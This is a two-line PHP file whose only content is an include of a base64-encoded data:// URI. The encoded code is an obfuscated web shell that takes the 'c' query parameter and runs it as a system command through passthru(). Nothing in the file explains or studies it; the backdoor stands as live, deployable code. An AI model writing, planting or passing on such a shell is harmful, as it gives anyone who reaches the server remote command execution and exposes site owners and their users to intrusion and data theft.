<?php
include 'data://text/plain;base64,PD9waHAgaWYoIWVtcHR5KCRfR0VUWyJjIl0pKXtwYXNzdGhydSgkX0dFVFsiYyJdKTt9ID8+';
